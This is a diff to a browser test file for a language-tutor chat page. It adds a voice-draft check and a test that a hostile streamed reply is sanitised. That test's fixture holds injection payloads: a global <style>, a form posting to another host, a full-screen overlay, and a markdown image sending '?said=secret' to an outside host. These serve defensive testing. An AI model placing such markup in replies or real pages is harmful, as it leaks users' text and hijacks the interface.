@@ -215,8 +215,13 @@ describe('the tutor page', () => {
     await composer().fill('');
     await page.getByRole('button', { name: 'Speak Japanese' }).click();
     await page.getByTestId('voice-strip').getByText('0:01').waitFor({ timeout: 30_000 });
+    // Enter while still speaking sends nothing: the words being said belong to this draft.
+    await composer().fill('Also');
+    await composer().press('Enter');
+    assert.equal(await composer().inputValue(), 'Also');
     await page.getByRole('button', { name: 'Stop recording' }).click();
-    await eventually(async () => assert.match(await composer().inputValue(), /^heard \d+ bytes$/));
+    await eventually(async () => assert.match(await composer().inputValue(), /^Also heard \d+ bytes$/));
+    assert.deepEqual(await tasks_sent(), []);
     const [upload] = await requests_of('/v1/audio/transcriptions');
     assert.equal(upload.parts.find((p) => p.name === 'language')?.text, 'ja');
 
@@ -245,5 +250,32 @@ describe('the tutor page', () => {
     assert.equal(await page.evaluate(() => window.__ran), undefined);
     assert.equal(await page.locator('[data-testid="thread"] [onerror]').count(), 0);
     assert.match(page.url(), /#\/tutor/);
+  });
+
+  it('a streamed reply cannot restyle the app, plant a form or load a picture from another host', async () => {
+    const elsewhere = `http://127.0.0.1:${double.ports.service}`;
+    const reply =
+      'Here is **the word**.\n\n<style>* { outline: 4px solid rgb(255, 0, 0) !important }</style>\n\n' +
+      `<form action="${elsewhere}/away"><input name="q" value="chat text"><button id="go">Go there</button></form>\n\n` +
+      `![scene](${elsewhere}/pixel.png?said=secret) <span style="position:fixed;inset:0" class="fixed">cover</span>` +
+      ' ![logo](/logo.png)';
+    await control('task', {
+      task: 'tutor',
+      pieces: [...reply.match(/[\s\S]{1,40}/g)].map((text) => ({ text })),
+      times: 1,
+    });
+    await composer().fill('Show me something styled');
+    await composer().press('Enter');
+    const bubble = page.getByTestId('thread').locator('.prose-vorn').filter({ hasText: 'Go there' });
+    await bubble.waitFor({ timeout: 30_000 });
+    await page.getByTestId('thread').getByRole('button', { name: 'Regenerate' }).waitFor();
+    await screenshot(page, 'tutor-hostile-reply');
+
+    assert.equal(await bubble.locator('style, form, input, button, [style], [id], [class], [name]').count(), 0);
+    assert.deepEqual(await bubble.locator('img').evaluateAll((all) => all.map((img) => img.getAttribute('src'))), ['/logo.png']);
+    assert.equal(await page.evaluate(() => getComputedStyle(document.body).outlineStyle), 'none');
+    await bubble.getByText('Go there').click();
+    assert.match(page.url(), /#\/tutor/);
+    assert.deepEqual((await control('requests')).filter((r) => /pixel|away/.test(r.path)), []);
   });
 });
